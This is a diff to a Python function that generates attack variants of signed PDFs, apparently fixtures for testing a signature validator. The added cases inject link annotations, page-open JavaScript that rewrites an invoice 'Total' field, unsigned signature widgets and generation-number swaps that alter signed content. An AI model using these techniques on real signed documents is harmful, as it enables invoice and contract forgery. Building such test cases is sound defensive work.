@@ -522,6 +522,45 @@ def later_attack(kind, data, objects, size):
         # The page written again as a stream with the same keys.
         page = to_pdf(object_value(objects, "3 0 R"))
         return append_objects(data, [(3, page[:-2] + b"/Length 1 >>\nstream\nq\nendstream")], size)
+    if kind in ("link-action", "note-script", "note-indirect-script", "field-open-script"):
+        # Actions brought in by what may pass as a comment or a signature
+        # field: a link over the page, a note that runs a script when the
+        # page opens (in the note, or an object of its own), a signature
+        # field, never signed, that does the same.
+        page = object_value(objects, "3 0 R")
+        page["/Annots"] = page.get("/Annots", []) + ["%d 0 R" % n]
+        script = b"<< /S /JavaScript /JS (this.getField\\('Total'\\).value = 900;) >>"
+        bodies, action = [(3, to_pdf(page))], b"/AA << /PO " + script + b" >>"
+        if kind == "link-action":
+            annotation = b"/Subtype /Link /Border [0 0 0] /A << /S /URI /URI (https://pay.example/invoice) >>"
+        elif kind == "note-indirect-script":
+            annotation, action = b"/Subtype /Text /Contents (A note)", b"/AA << /PO %d 0 R >>" % (n + 1)
+            bodies.append((n + 1, script))
+        elif kind == "note-script":
+            annotation = b"/Subtype /Text /Contents (A note)"
+        else:
+            annotation = b"/Subtype /Widget /FT /Sig /T (Review) /F 132"
+            bodies = with_new_fields(objects, ["%d 0 R" % n])
+        if kind == "link-action":
+            action = b""
+        bodies.append((n, b"<< /Type /Annot " + annotation + b" /Rect [0 0 200 200] /P 3 0 R " + action + b" >>"))
+        return append_objects(data, bodies, n + 2)
+    if kind == "generation-bump":
+        # The page's content written as generation 1 of its number: the
+        # signed references to generation 0 name it for some readers and
+        # nothing for others.
+        body = b"4 1 obj\n" + evil_content() + b"\nendobj\n"
+        out = data if data.endswith(b"\n") else data + b"\n"
+        xref = len(out) + len(body)
+        return out + body + b"xref\n4 1\n%010d 00001 n \ntrailer\n<< /Size %d /Root 1 0 R /Prev %d >>\n" \
+            b"startxref\n%d\n%%%%EOF\n" % (len(out), size, last_startxref(data), xref)
+    if kind == "note-gains-script":
+        # A note the signature covers, given a script that runs when the page opens.
+        ref, note = next((k[4:], dict(e["value"])) for k, e in objects.items()
+                         if k.startswith("obj:") and isinstance(e.get("value"), dict)
+                         and e["value"].get("/Subtype") == "/Text")
+        note["/AA"] = {"/PO": {"/S": "/JavaScript", "/JS": "u:app.alert(1);"}}
+        return append_objects(data, [(int(ref.split()[0]), to_pdf(note))], size)
     if kind == "listed-twice":
         # The page lists the field's widget twice.
         page = object_value(objects, "3 0 R")
